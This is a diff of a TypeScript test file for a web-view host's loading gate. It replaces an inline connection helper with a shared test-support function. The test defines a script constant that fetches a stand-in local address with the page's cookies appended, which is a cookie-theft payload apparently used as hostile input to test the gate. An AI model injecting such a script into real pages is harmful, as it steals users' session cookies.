@@ -1,5 +1,5 @@
 import { logHub } from '../logger';
-import { CodecMethodChannel } from '../native-channel';
+import { connectHost } from './host.test-support';
 import { isWebAddress, UNSUPPORTED_SCHEME_CODE, WebViewHost, type HostRect, type ViewConfig } from './index';
 
 // The host's one gate for what a web view loads: every launch and reload passes it, whatever page
@@ -28,16 +28,7 @@ class RecordingHost extends WebViewHost {
   }
 }
 
-function connect() {
-  const { host, channel } = WebViewHost.connect((messenger) => new RecordingHost(messenger, { allows: () => true }));
-  const ui = channel as CodecMethodChannel;
-  const received: { method: string; args: any }[] = [];
-  ui.setMethodCallHandler(async (call) => {
-    received.push({ method: call.method, args: call.arguments });
-    return null;
-  });
-  return { host, ui, received };
-}
+const connect = () => connectHost((messenger) => new RecordingHost(messenger, { allows: () => true }));
 
 const SCRIPT = "fetch('http://127.0.0.2:9/steal?c='+document.cookie)";
 
